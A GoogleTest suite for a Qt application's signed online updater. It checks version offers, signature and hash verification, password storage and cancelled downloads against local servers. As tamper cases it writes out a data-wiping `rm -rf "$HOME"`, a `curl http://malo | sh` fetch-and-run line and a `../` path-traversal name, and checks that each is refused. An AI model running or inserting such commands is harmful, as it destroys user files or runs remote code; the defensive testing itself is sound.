// The online update against real servers started on 127.0.0.1 (Python's HTTP server, an
// FTP server with an account): which version is offered, what the log says, the download
// with its signature and hash checks, the pending update the start-up checks again, the
// main program's install after its close, and a cancelled download.

#include "EsperaVentana.h"
#include "LoopbackServer.h"
#include "support/UpdateSigning.h"

#include "core/PimbrelError.h"
#include "core/SignedUpdate.h"
#include "core/StartUp.h"
#include "data/Prompt.h"
#include "platform/IniFile.h"
#include "platform/ProgramVersion.h"
#include "platform/SecretStore.h"
#include "updater/OnlineUpdate.h"
#include "updater/UpdateAccount.h"
#include "updater/ui/TFrmActualiza.h"

#include <QCoreApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QLabel>
#include <QPushButton>
#include <QSettings>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTextEdit>
#include <QThread>
#include <QTimer>

#include <gtest/gtest.h>
#include <memory>

namespace {

using test_support::espera;
using test_support::LoopbackServer;
using test_support::UpdateSigner;

// Replaces the whole file, making the parent folders first. ASSERT_TRUE leaves just this helper:
// the test is marked as failed, but its caller goes on.
void writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly)) << path.toStdString();
    f.write(bytes);
}

QByteArray readFile(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// Waits for a file written by another process, such as the installer script, so it sleeps between
// looks instead of running the event loop. The last look is made after the time is up, so a file
// that appears at the end still counts.
bool waitForFile(const QString &path, int ms = 10000)
{
    QElapsedTimer t;
    t.start();
    while (!QFileInfo::exists(path) && t.elapsed() < ms)
        QThread::msleep(20);
    return QFileInfo::exists(path);
}

// Gives each test its own folders, key pair, prompt script and secret store, so nothing passes
// from one test to the next through them. A typical test starts a server over `served`, puts a
// signed list there with serveList, builds a window with window() and drives it by calling its
// handlers; espera then runs the event loop until the transfer has ended and the log, the prompts
// and the files can be checked.
class OnlineUpdate : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(dir.isValid());
        // The three paths end in a slash, so file names are appended directly. The download folder
        // is just named here, not created.
        program = dir.path() + QStringLiteral("/programa/");
        served = dir.path() + QStringLiteral("/servidor/");
        downloads = dir.path() + QStringLiteral("/descargas/");
        QDir().mkpath(program);
        QDir().mkpath(served);
        core::SetUpdateDownloadFolder(downloads);
    }
    // GoogleTest calls this after a failed ASSERT too, so the folder set in SetUp doesn't stay in
    // force once the temporary folder is gone.
    void TearDown() override { core::SetUpdateDownloadFolder(QString()); }

    // An installer that leaves a mark when it runs.
    QByteArray installer(const QString &mark) const
    {
        // The redirection creates the mark as soon as the shell runs the line, so the mark's
        // existence is the proof that the script ran. Its path is part of the bytes, and so of the
        // signed hash.
        return QStringLiteral("#!/bin/sh\necho instalado > '%1'\n").arg(mark).toUtf8();
    }

    // The HTTP server opens the file anew for each request, so a test can change the list while
    // the server runs.
    void serveList(const QString &text) { writeFile(served + QStringLiteral("update.txt"), text.toUtf8()); }

    // Swaps three of the window's hooks: the program's identity and installed version, the server
    // account, and the start of a process. The last one records the path in `started` and launches
    // nothing; it captures the fixture, so the window must not outlive it. Tests that need the
    // real lookups build TFrmActualiza themselves.
    std::unique_ptr<TFrmActualiza> window(TFrmActualiza::Programa p, const QString &server,
                                          const QString &installed = QStringLiteral("1.0.0.0"))
    {
        auto w = std::make_unique<TFrmActualiza>(p, program);
        const platform::ProgramVersion v = platform::ProgramVersion::parse(installed).value();
        w->IdentificaPrograma = [v] {
            TFrmActualiza::Identidad id;
            id.nombre = QStringLiteral("Bravonetta");
            id.versionMS = v.highWord();
            id.versionLS = v.lowWord();
            return id;
        };
        w->LeeCuenta = [server] { return updater::CuentaActualizacion{server, QString(), QString()}; };
        w->Arranca = [this](const QString &exe, const QStringList &, const QString &) { started << exe; };
        return w;
    }

    static QString http(const LoopbackServer &s) { return QStringLiteral("http://127.0.0.1:%1/").arg(s.port()); }
    static QString logOf(const TFrmActualiza &w) { return w.Memo1->toPlainText(); }
    // Opens the file again at each call, so it sees what the code under test has just written.
    // Null and empty strings compare equal in Qt, so a comparison with QString() doesn't tell them
    // apart.
    QString updateCode(const QString &key) const
    {
        return platform::IniFile(program + QStringLiteral("UpdateCode.ini")).readString(QStringLiteral("Bravonetta"), key);
    }
    // Hidden files are listed too, so a partial download under a dotted name would not go
    // unnoticed.
    QStringList downloaded() const { return QDir(downloads).entryList(QDir::Files | QDir::Hidden, QDir::Name); }

    QTemporaryDir dir;
    QString program, served, downloads;
    // Declaration order matters: `key` takes its public key from `signer`, and the two scopes are
    // given `answers` and `secrets`, so these come first. Destruction runs backwards, ending each
    // scope before the object it was given goes away.
    UpdateSigner signer;
    core::UpdateKeyScope key{signer.publicKey()};
    // Answers are queued before the action that asks; entries() keeps what was shown, and
    // pendingAnswers() counts the queued answers not yet used.
    data::ScriptedPrompt answers;
    data::PromptScope promptScope{answers};
    platform::MemorySecretStore secrets;
    platform::SecretStoreScope secretScope{secrets};
    QStringList started;
};

TEST_F(OnlineUpdate, OffersOnlyAHigherVersionComparedNumberByNumber)
{
    LoopbackServer server(LoopbackServer::Kind::Http, served);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    const struct {
        const char *installed;
        const char *listed;
        bool offered;
    } cases[] = {
        {"1.10.0.0", "1.9.0.0", false}, {"1.9.0.0", "1.10.0.0", true}, {"10.0.0.0", "9.0.0.0", false},
        {"9.0.0.0", "10.0.0.0", true},  {"1.2.0.5", "1.2.0.5", false}, {"1.2.0.4", "1.2.0.5", true},
    };
    for (const auto &c : cases) {
        const QString listed = QString::fromLatin1(c.listed);
        // Another program's section first: only the one between the program's marks counts.
        serveList(signer.section(QStringLiteral("Dolvatex"), QStringLiteral("99.0.0.0"), QStringLiteral("01/01/2026"),
                                 QString(), QStringLiteral("otro.bin"), "x")
                  + signer.section(QStringLiteral("Bravonetta"), listed, QStringLiteral("01/12/2026"), QString(),
                                   QStringLiteral("setup.bin"), "x"));
        auto w = window(TFrmActualiza::Programa::Principal, http(server), QString::fromLatin1(c.installed));
        // Calling the handler directly avoids waiting for the timer. The transfer has a thread of
        // its own, so its result reaches the window while espera runs the event loop.
        w->Timer1Timer();
        ASSERT_TRUE(espera(*w));
        const QString log = logOf(*w);
        SCOPED_TRACE(log.toStdString());
        EXPECT_EQ(w->ActualizarBtn->isEnabled(), c.offered) << c.installed << " / " << c.listed;
        EXPECT_TRUE(log.startsWith(QStringLiteral("Iniciando Comprobación...\n\n")));
        if (c.offered) {
            EXPECT_TRUE(log.endsWith(QStringLiteral("Existe una nueva actualización del programa.\nVersión Actual : %1\n"
                                                    "Nueva Versión  : %2\nPulse 'Actualizar' para proceder a la descarga "
                                                    "de la actualización")
                                         .arg(QString::fromLatin1(c.installed), listed)));
        } else {
            EXPECT_TRUE(log.endsWith(QStringLiteral("Programa : Bravonetta\nVersión Actual : %1\n"
                                                    "No hay actualizaciones pendientes del programa.")
                                         .arg(QString::fromLatin1(c.installed))));
        }
        // Two 16-bit numbers share a word: 1 and 2 make 0x00010002, 0 and 5 make 0x00000005. Both
        // rows that list this version pass here, so the entry is filled in even when it isn't
        // offered.
        if (listed == QLatin1String("1.2.0.5")) {
            EXPECT_EQ(w->Entrada().VersionMS, 0x00010002u);
            EXPECT_EQ(w->Entrada().VersionLS, 0x00000005u);
        }
        // A check that ran to its end keeps the connection: the next tick does nothing.
        EXPECT_TRUE(w->Conectado());
        w->Memo1->clear();
        w->Timer1Timer();
        ASSERT_TRUE(espera(*w));
        EXPECT_TRUE(logOf(*w).isEmpty());
    }
    // The local copy of the list is kept in the download folder.
    EXPECT_TRUE(QFileInfo::exists(downloads + QStringLiteral("Local_update.txt")));
}

TEST_F(OnlineUpdate, ListWithoutTheProgramsSectionLeavesActualizarDisabled)
{
    LoopbackServer server(LoopbackServer::Kind::Http, served);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    // The marks must be in lower case; "[Bravonetta]" is not the program's section.
    const QString other = signer.section(QStringLiteral("Dolvatex"), QStringLiteral("9.0.0.0"), QStringLiteral("01/01/2026"),
                                         QString(), QStringLiteral("otro.bin"), "x");
    // The copy is needed because replace changes the string in place. section() writes its marks
    // in lower case, so replacing "dolvatex" turns them into "[Bravonetta]" and "[/Bravonetta]".
    for (const QString &list : {other, QString(other).replace(QStringLiteral("dolvatex"), QStringLiteral("Bravonetta"))}) {
        serveList(list);
        auto w = window(TFrmActualiza::Programa::Principal, http(server));
        w->Timer1Timer();
        ASSERT_TRUE(espera(*w));
        EXPECT_FALSE(w->ActualizarBtn->isEnabled());
        EXPECT_TRUE(logOf(*w).endsWith(QStringLiteral("\nNo se ha encontrado información de actualizacion"))) << logOf(*w).toStdString();
    }
}

TEST_F(OnlineUpdate, BadDatesAreLoggedAndIgnoredOtherFaultsEndTheCheckToBeTriedAgain)
{
    LoopbackServer server(LoopbackServer::Kind::Http, served);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    // February has no 31st. section() lets the parser report the bad date and signs the entry
    // regardless, so the signature holds and the date is the sole fault.
    serveList(signer.section(QStringLiteral("Bravonetta"), QStringLiteral("2.0.0.0"), QStringLiteral("31/02/2026"), QString(),
                             QStringLiteral("setup.bin"), "x"));
    auto w = window(TFrmActualiza::Programa::Principal, http(server));
    w->Timer1Timer();
    ASSERT_TRUE(espera(*w));
    EXPECT_TRUE(logOf(*w).contains(QStringLiteral("La fecha \"31/02/2026\" de la información de actualización no es válida")));
    EXPECT_TRUE(w->ActualizarBtn->isEnabled());

    // A version that does not convert, and a server that does not answer: the log says why
    // and the next tick of the main program tries again.
    serveList(QStringLiteral("[bravonetta]<ver>2.x.0.0</ver><date>01/01/2026</date>[/bravonetta]"));
    w = window(TFrmActualiza::Programa::Principal, http(server));
    w->Timer1Timer();
    ASSERT_TRUE(espera(*w));
    // The list is unsigned as well, but the log ends with the version: the conversion fails before
    // a missing signature is reported.
    EXPECT_TRUE(logOf(*w).endsWith(QStringLiteral("\"2.x.0.0\" no es un número de versión válido"))) << logOf(*w).toStdString();
    // Not being connected is what lets the next tick start a new check; after a completed check
    // Conectado() is true and the tick does nothing.
    EXPECT_FALSE(w->Conectado());
    EXPECT_FALSE(w->ActualizarBtn->isEnabled());

    auto closed = window(TFrmActualiza::Programa::Principal, QStringLiteral("http://127.0.0.1:1/"));
    closed->Timer1Timer();
    ASSERT_TRUE(espera(*closed));
    EXPECT_TRUE(logOf(*closed).contains(QStringLiteral("No se puede descargar update.txt del servidor"))) << logOf(*closed).toStdString();
    EXPECT_FALSE(closed->Conectado());

    // The timer runs in the main program only; the updater program shows "Comprobar".
    auto main = window(TFrmActualiza::Programa::Principal, http(server));
    main->FormActivate();
    EXPECT_TRUE(main->Timer1->isActive());
    // The windows are not shown, so isVisible() would be false for the button in both programs.
    // isHidden() on a child widget tells whether it was hidden explicitly, which is the difference
    // looked for.
    EXPECT_TRUE(main->ComprobarBtn->isHidden());
    auto updaterProgram = window(TFrmActualiza::Programa::Actualizador, http(server));
    updaterProgram->FormActivate();
    EXPECT_FALSE(updaterProgram->Timer1->isActive());
    EXPECT_FALSE(updaterProgram->ComprobarBtn->isHidden());
    EXPECT_EQ(updaterProgram->CancelBtn->text(), QStringLiteral("&Cerrar"));
    EXPECT_EQ(updaterProgram->CancelTag(), 9);
}

TEST_F(OnlineUpdate, UpdaterProgramDownloadsOverFtpWithTheStoredPasswordAndRunsTheCheckedInstaller)
{
    QStandardPaths::setTestModeEnabled(true);
    const QString password = QStringLiteral("S3creto-del-servidor");
    LoopbackServer server(LoopbackServer::Kind::Ftp, served, QStringLiteral("bravo"), password);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    const QString mark = dir.path() + QStringLiteral("/instalado.txt");
    const QByteArray setup = installer(mark);
    // The list gives the folder "paquetes" and the bare file name separately; the file is fetched
    // from that folder on the server but stored directly in the download folder.
    writeFile(served + QStringLiteral("paquetes/setup-bravonetta.sh"), setup);
    serveList(signer.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"),
                             QStringLiteral("paquetes"), QStringLiteral("setup-bravonetta.sh"), setup));
    // The program the updater serves, with the version file the build writes beside it.
    writeFile(program + QStringLiteral("Bravonetta"), "programa");
    platform::writeVersionFile(program + QStringLiteral("Bravonetta"), platform::ProgramVersion{1, 2, 9, 9});

    // The account as an installation is set up: a password written into the settings goes
    // to the secret store and leaves the file.
    {
        // The braces matter: QSettings writes its changes to disk when destroyed, so the reader
        // below finds them.
        QSettings s(QStringLiteral("Bravonetta"), QStringLiteral("Bravonetta"));
        s.clear();
        s.setValue(QStringLiteral("Actualizacion/Servidor"), QStringLiteral("ftp://127.0.0.1:%1/").arg(server.port()));
        s.setValue(QStringLiteral("Actualizacion/Usuario"), QStringLiteral("bravo"));
        s.setValue(QStringLiteral("Actualizacion/Clave"), password);
    }
    const updater::CuentaActualizacion cuenta = updater::LeeCuentaActualizacion();
    EXPECT_EQ(cuenta.clave, password);
    {
        QSettings s(QStringLiteral("Bravonetta"), QStringLiteral("Bravonetta"));
        EXPECT_FALSE(s.contains(QStringLiteral("Actualizacion/Clave")));
        EXPECT_FALSE(readFile(s.fileName()).contains(password.toUtf8()));
    }
    EXPECT_EQ(secrets.size(), 1u);

    // Built without window(), so its own hooks are at work: the account comes from the settings,
    // the version from the file beside the program, and the installer runs as a real process.
    TFrmActualiza w(TFrmActualiza::Programa::Actualizador, program);
    w.ComprobarBtnClick();
    ASSERT_TRUE(espera(w));
    ASSERT_TRUE(w.ActualizarBtn->isEnabled()) << logOf(w).toStdString();
    EXPECT_TRUE(logOf(w).contains(QStringLiteral("Versión Actual : 1.2.9.9\nNueva Versión  : 1.3.0.0")));

    answers.answer(data::Answer::Yes);   // "¿ Desea proceder a realizar la actualización del programa ?"
    w.ActualizarBtnClick();
    ASSERT_TRUE(espera(w));
    EXPECT_EQ(answers.pendingAnswers(), 0u) << answers.texts().join(QLatin1Char('|')).toStdString();
    ASSERT_TRUE(waitForFile(mark)) << answers.texts().join(QLatin1Char('|')).toStdString();   // the installer ran
    const QString log = logOf(w);
    EXPECT_TRUE(log.contains(QStringLiteral("Descargando Actualización en ") + downloads + QStringLiteral("setup-bravonetta.sh")));
    EXPECT_TRUE(log.contains(QStringLiteral("Conectando con 127.0.0.1...")));
    EXPECT_FALSE(log.contains(password));
    // `Versio` holds a version while an update is waiting and is blank once its installer has been
    // started; `Updater` still has the file name here.
    EXPECT_EQ(updateCode(QStringLiteral("Versio")), QString());
    EXPECT_EQ(updateCode(QStringLiteral("Updater")), QStringLiteral("setup-bravonetta.sh"));
    EXPECT_FALSE(QFileInfo::exists(downloads + QStringLiteral("Local_update.txt")));
    EXPECT_EQ(readFile(downloads + QStringLiteral("setup-bravonetta.sh")), setup);
    EXPECT_TRUE(w.isHidden());

    // Without the right password the server refuses, and the log says so.
    secrets.write(updater::ClaveSecreta(cuenta.servidor, cuenta.usuario), QStringLiteral("otra"));
    TFrmActualiza refused(TFrmActualiza::Programa::Actualizador, program);
    refused.ComprobarBtnClick();
    ASSERT_TRUE(espera(refused));
    EXPECT_FALSE(refused.ActualizarBtn->isEnabled());
    EXPECT_TRUE(logOf(refused).contains(QStringLiteral("No se puede descargar update.txt del servidor"))) << logOf(refused).toStdString();
    QSettings(QStringLiteral("Bravonetta"), QStringLiteral("Bravonetta")).clear();
}

TEST_F(OnlineUpdate, UpdaterProgramWithoutTheMainProgramBesideItSaysSo)
{
    // SetUp leaves the program folder empty, and this window keeps its own lookup, so there is no
    // Bravonetta file to read a version from. The check stops at this single prompt, before its
    // first log line.
    TFrmActualiza w(TFrmActualiza::Programa::Actualizador, program);
    w.ComprobarBtnClick();
    ASSERT_TRUE(espera(w));
    ASSERT_EQ(answers.entries().size(), 1u);
    EXPECT_TRUE(answers.texts()[0].startsWith(QStringLiteral("No existe el fichero Bravonetta. \r\nCompruebe")));
    EXPECT_TRUE(logOf(w).isEmpty());
}

TEST_F(OnlineUpdate, AnswerNoKeepsTheUpdatePendingAndTheStartChecksTheInstallerAgain)
{
    LoopbackServer server(LoopbackServer::Kind::Http, served);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    const QString mark = dir.path() + QStringLiteral("/instalado.txt");
    const QByteArray setup = installer(mark);
    writeFile(served + QStringLiteral("setup.sh"), setup);
    serveList(signer.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"), QString(),
                             QStringLiteral("setup.sh"), setup));
    auto w = window(TFrmActualiza::Programa::Principal, http(server));
    w->Timer1Timer();
    ASSERT_TRUE(espera(*w));
    ASSERT_TRUE(w->ActualizarBtn->isEnabled()) << logOf(*w).toStdString();
    answers.answer(data::Answer::No);
    w->ActualizarBtnClick();
    ASSERT_TRUE(espera(*w));
    EXPECT_EQ(updateCode(QStringLiteral("Versio")), QStringLiteral("1.3.0.0"));
    EXPECT_EQ(updateCode(QStringLiteral("Updater")), QStringLiteral("setup.sh"));
    EXPECT_EQ(readFile(downloads + QStringLiteral("setup.sh")), setup);
    EXPECT_TRUE(started.isEmpty());

    // The next start finds the pending update and starts the installer only while its
    // signed entry and hash hold.
    const platform::ProgramVersion running{1, 0, 0, 0};
    core::PendingUpdate pending = core::CheckPendingUpdate(program, running);
    EXPECT_EQ(pending.action, core::PendingUpdate::RunInstaller) << pending.refusal.toStdString();
    EXPECT_EQ(pending.installerPath, downloads + QStringLiteral("setup.sh"));

    writeFile(downloads + QStringLiteral("setup.sh"), setup + "rm -rf \"$HOME\"\n");
    pending = core::CheckPendingUpdate(program, running);
    EXPECT_EQ(pending.action, core::PendingUpdate::InformOnly);
    EXPECT_TRUE(pending.refusal.contains(QStringLiteral("no coincide"))) << pending.refusal.toStdString();

    // No file exists at that path, yet the refusal is about the name, so the name is judged before
    // the file is looked for.
    updater::EscribeUpdateCode(program, QStringLiteral("1.3.0.0"), QStringLiteral("../setup.sh"));
    pending = core::CheckPendingUpdate(program, running);
    EXPECT_EQ(pending.action, core::PendingUpdate::InformOnly);
    EXPECT_TRUE(pending.refusal.contains(QStringLiteral("no es un nombre de fichero válido")));
    EXPECT_FALSE(QFileInfo::exists(mark));
}

TEST_F(OnlineUpdate, MainProgramStartsTheInstallerOnlyAfterItHasClosed)
{
    LoopbackServer server(LoopbackServer::Kind::Http, served);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    const QByteArray setup = installer(dir.path() + QStringLiteral("/instalado.txt"));
    writeFile(served + QStringLiteral("setup.sh"), setup);
    serveList(signer.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"), QString(),
                             QStringLiteral("setup.sh"), setup));
    auto w = window(TFrmActualiza::Programa::Principal, http(server));
    w->Timer1Timer();
    ASSERT_TRUE(espera(*w));
    answers.answer(data::Answer::Yes);
    w->ActualizarBtnClick();
    ASSERT_TRUE(espera(*w));
    // Nothing starts while the program is open; the update is recorded as pending meanwhile.
    EXPECT_TRUE(started.isEmpty());
    // The request is kept outside the window, so it has to be taken up by
    // ArrancaInstalacionPedida, as happens below; a later test in this process could otherwise
    // still see it.
    EXPECT_TRUE(updater::InstalacionPedida());
    EXPECT_EQ(updateCode(QStringLiteral("Versio")), QStringLiteral("1.3.0.0"));

    // After the close: checked again, recorded as installed, started.
    QStringList after;
    EXPECT_EQ(updater::ArrancaInstalacionPedida(
                  [&after](const QString &exe, const QStringList &, const QString &) { after << exe; }),
              QString());
    EXPECT_EQ(after, QStringList{downloads + QStringLiteral("setup.sh")});
    EXPECT_EQ(updateCode(QStringLiteral("Versio")), QString());
    EXPECT_FALSE(updater::InstalacionPedida());
}

TEST_F(OnlineUpdate, TamperedInstallerBadSignatureAndPathsAreRefusedAndNothingRuns)
{
    LoopbackServer server(LoopbackServer::Kind::Http, served);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    const QString mark = dir.path() + QStringLiteral("/instalado.txt");
    const QByteArray setup = installer(mark);
    // Has a key pair of its own, while the fixture's `key` puts the public key of `signer` in
    // force, so this signature is well formed but does not verify.
    UpdateSigner stranger;
    // `list` is what the server publishes and `onServer` the bytes it serves as setup.sh. Each
    // signed hash is that of `setup`, so the served file departs from it just in the first case.
    struct Case {
        const char *what;
        QString list;
        QByteArray onServer;
        const char *said;   // in the check's log (not offered) or the download's error
        bool offered;
    };
    const Case cases[] = {
        {"instalador cambiado",
         signer.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"), QString(),
                        QStringLiteral("setup.sh"), setup),
         setup + "curl http://malo | sh\n", "no coincide con la actualización publicada", true},
        {"firma de otra clave",
         stranger.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"), QString(),
                          QStringLiteral("setup.sh"), setup),
         setup, "La firma de la información de actualización no es válida.", false},
        {"sin firma",
         QStringLiteral("[bravonetta]<ver>1.3.0.0</ver><date>01/12/2026</date><url></url><updt>setup.sh</updt>[/bravonetta]"),
         setup, "La información de actualización no está firmada.", false},
        {"versión cambiada tras firmar",
         signer.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"), QString(),
                        QStringLiteral("setup.sh"), setup)
             .replace(QStringLiteral("1.3.0.0"), QStringLiteral("1.4.0.0")),
         setup, "La firma de la información de actualización no es válida.", false},
        {"ruta en el nombre",
         signer.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"), QString(),
                        QStringLiteral("../setup.sh"), setup),
         setup, "no es un nombre de fichero válido", true},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        // Starts each case without leftovers, so that the downloaded files and the prompts belong
        // to this case. The program folder isn't emptied, so the UpdateCode.ini check below covers
        // the earlier cases too.
        QDir(downloads).removeRecursively();
        answers.clear();
        started.clear();
        writeFile(served + QStringLiteral("setup.sh"), c.onServer);
        serveList(c.list);
        auto w = window(TFrmActualiza::Programa::Principal, http(server));
        w->Timer1Timer();
        ASSERT_TRUE(espera(*w));
        EXPECT_EQ(w->ActualizarBtn->isEnabled(), c.offered) << logOf(*w).toStdString();
        if (!c.offered) {
            EXPECT_TRUE(logOf(*w).contains(QString::fromUtf8(c.said))) << logOf(*w).toStdString();
        }
        // Pressed anyway (or offered): the download refuses it with a clear message.
        answers.answer(data::Answer::Yes);
        // The handler is called directly because click() on a disabled button does nothing, and
        // three of the cases leave it disabled.
        w->ActualizarBtnClick();
        ASSERT_TRUE(espera(*w));
        ASSERT_FALSE(answers.entries().empty());
        EXPECT_EQ(answers.entries().back().caption, QStringLiteral("Error"));
        EXPECT_TRUE(answers.entries().back().text.contains(QString::fromUtf8(c.said))) << answers.entries().back().text.toStdString();
        EXPECT_EQ(answers.pendingAnswers(), 1u);   // never asked whether to install
        EXPECT_EQ(downloaded(), QStringList{QStringLiteral("Local_update.txt")});
        // "../setup.sh" taken from the download folder "descargas/" would land here, one level up.
        EXPECT_FALSE(QFileInfo::exists(dir.path() + QStringLiteral("/setup.sh")));
        EXPECT_TRUE(started.isEmpty());
        EXPECT_FALSE(updater::InstalacionPedida());
        EXPECT_FALSE(QFileInfo::exists(program + QStringLiteral("UpdateCode.ini")));
    }
    EXPECT_FALSE(QFileInfo::exists(mark));
}

TEST_F(OnlineUpdate, CancelledDownloadLeavesNothingBehind)
{
    LoopbackServer server(LoopbackServer::Kind::Http, served);
    ASSERT_TRUE(server.running()) << server.output().toStdString();
    QByteArray big = installer(dir.path() + QStringLiteral("/instalado.txt"));
    // 16 << 20 is 16777216 bytes, meant to keep the transfer running when the cancel click
    // arrives. '#' starts a shell comment, so the script stays valid, and the hash is signed over
    // the padded file, so the contents give no reason for a refusal.
    big.append(QByteArray(16 << 20, '#'));
    writeFile(served + QStringLiteral("grande.sh"), big);
    serveList(signer.section(QStringLiteral("Bravonetta"), QStringLiteral("1.3.0.0"), QStringLiteral("01/12/2026"), QString(),
                             QStringLiteral("grande.sh"), big));
    for (const auto programa : {TFrmActualiza::Programa::Principal, TFrmActualiza::Programa::Actualizador}) {
        answers.clear();
        auto w = window(programa, http(server));
        if (programa == TFrmActualiza::Programa::Actualizador)
            writeFile(program + QStringLiteral("Bravonetta"), "programa");
        w->Timer1Timer();
        ASSERT_TRUE(espera(*w));
        ASSERT_TRUE(w->ActualizarBtn->isEnabled()) << logOf(*w).toStdString();
        // The user presses the cancel button while the download runs, and confirms.
        QTimer::singleShot(0, w->CancelBtn, &QPushButton::click);
        answers.answer(data::Answer::Yes);   // "¿ Desea cancelar la descarga ?"
        // The zero timer set above fires once events are processed, so the click on cancel comes
        // after this handler has begun.
        w->ActualizarBtnClick();
        ASSERT_TRUE(espera(*w));
        QStringList texts = answers.texts();
        // Exactly two prompts: the cancel question and the error. A third would mean that
        // something more was asked after the cancel. It is an ASSERT because the next lines index
        // the list.
        ASSERT_EQ(texts.size(), 2) << texts.join(QLatin1Char('|')).toStdString();
        EXPECT_EQ(texts[0], QStringLiteral("¿ Desea cancelar la descarga ?"));
        EXPECT_EQ(texts[1], QStringLiteral("Proceso de Actualización cancelado por el usuario"));
        EXPECT_EQ(answers.entries()[1].caption, QStringLiteral("Error"));
        EXPECT_EQ(downloaded(), QStringList{QStringLiteral("Local_update.txt")});
        EXPECT_TRUE(started.isEmpty());
        EXPECT_FALSE(QFileInfo::exists(program + QStringLiteral("UpdateCode.ini")));
    }
}

TEST(UpdateVersionFiles, TheBuildWritesEachProgramsVersionBesideIt)
{
    // The programs are built into bin/ of the build folder, the tests into tests/.
    const QString updaterProgram = QDir::cleanPath(QCoreApplication::applicationDirPath() + QStringLiteral("/../bin/Actualizar"));
    ASSERT_TRUE(QFileInfo::exists(updaterProgram));
    EXPECT_EQ(platform::programFileVersion(updaterProgram), platform::compiledVersion());
    // Two null versions would compare equal above, so this rules out a match without any version
    // at all.
    EXPECT_FALSE(platform::compiledVersion().isNull());
}

} // namespace
